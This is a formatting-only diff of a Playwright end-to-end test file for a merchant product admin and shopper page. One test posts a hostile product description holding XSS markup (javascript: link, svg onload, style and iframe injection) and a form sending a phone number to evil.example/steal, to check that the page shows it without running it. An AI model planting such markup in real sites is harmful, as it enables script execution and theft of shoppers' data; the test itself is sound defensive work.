@@ -35,12 +35,19 @@ async function openManagement(page: Page) {
 
 const rowOf = (manage: Locator, name: string) => manage.locator('.manage__row', { hasText: name });
 const listed = (page: Page, token: string, status: number, productType: number) =>
-  backend<{ rows: Row[] }>(page, token, 'merchantProduct/queryPageList', { pageNum: 1, pageSize: 50, orderByColumn: '', isAsc: '', productType, productName: '', status }).then(
-    (d) => d.rows,
-  );
+  backend<{ rows: Row[] }>(page, token, 'merchantProduct/queryPageList', {
+    pageNum: 1,
+    pageSize: 50,
+    orderByColumn: '',
+    isAsc: '',
+    productType,
+    productName: '',
+    status,
+  }).then((d) => d.rows);
 
 /** A field of the edit form by its label. */
-const field = (edit: Locator, label: string) => edit.locator('.van-field', { has: edit.page().locator('.van-field__label', { hasText: label }) }).locator('input');
+const field = (edit: Locator, label: string) =>
+  edit.locator('.van-field', { has: edit.page().locator('.van-field__label', { hasText: label }) }).locator('input');
 
 /** Picks pictures through the phone's chooser, which `opener` opens. */
 async function pick(page: Page, opener: Locator, name: string) {
@@ -60,7 +67,10 @@ async function choose(page: Page, edit: Locator, label: string, option: string) 
 /** The tap lands on the control itself, not on anything drawn over it. */
 async function expectTappable(page: Page, control: Locator, text: string) {
   const box = (await control.boundingBox())!;
-  const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent?.trim(), [box.x + box.width / 2, box.y + box.height / 2]);
+  const onTop = await page.evaluate(
+    ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent?.trim(),
+    [box.x + box.width / 2, box.y + box.height / 2],
+  );
   expect(onTop).toBe(text);
 }
 
@@ -143,7 +153,9 @@ test('a new product with a picture and formatted details waits for review, and o
   expect(body).toMatchObject({ id: 0, type: 1, price: 10, vipSubsidy: 9.9, isShow: 1, stock: 30, storeName: '草莓奶油蛋糕' });
   expect(body.image).toMatch(/\/app\/file\/[0-9a-f]{32}\.png$/);
   expect(body.sliderImage).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/app\/file\/[0-9a-f]{32}\.png$/);
-  expect(body.description).toMatch(/^<p><strong>每日现做<\/strong>，当天售完<\/p><p><img src="http:\/\/127\.0\.0\.1:\d+\/app\/file\/[0-9a-f]{32}\.png" width="80%"><\/p>$/);
+  expect(body.description).toMatch(
+    /^<p><strong>每日现做<\/strong>，当天售完<\/p><p><img src="http:\/\/127\.0\.0\.1:\d+\/app\/file\/[0-9a-f]{32}\.png" width="80%"><\/p>$/,
+  );
   expect(body.purchaseNotice).toBe('<p>请提前一天预订</p>');
 
   const result = pageSection(page, RESULT);
@@ -223,7 +235,7 @@ test('a hostile details text shows on the shopper’s product page without runni
     '<a href="javascript:window.__ran=3">点我领券</a><svg onload="window.__ran=4"></svg><style>body{display:none}</style>' +
     '<iframe src="/app/"></iframe><form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>';
   const saved = await page.request.post(`/app/merchantProduct/addOrUpdate`, {
-    data: { ...record, price: record.discountPrice as number - (record.vipSubsidy as number), description: hostile },
+    data: { ...record, price: (record.discountPrice as number) - (record.vipSubsidy as number), description: hostile },
     headers: { Authorization: `Bearer ${token}` },
   });
   expect(((await saved.json()) as { code: number }).code).toBe(200);
@@ -253,7 +265,7 @@ test('a product saved without carousel pictures shows the placeholder picture to
   const [cake] = (await listed(page, token, 1, 1)).filter((r) => r.storeName === '6英寸鲜奶油蛋糕');
   const record = await backend<Record & { [k: string]: unknown }>(page, token, 'merchantProduct/getById', { id: cake!.id });
   const saved = await page.request.post(`/app/merchantProduct/addOrUpdate`, {
-    data: { ...record, price: record.discountPrice as number - (record.vipSubsidy as number), sliderImage: '' },
+    data: { ...record, price: (record.discountPrice as number) - (record.vipSubsidy as number), sliderImage: '' },
     headers: { Authorization: `Bearer ${token}` },
   });
   expect(((await saved.json()) as { code: number }).code).toBe(200);
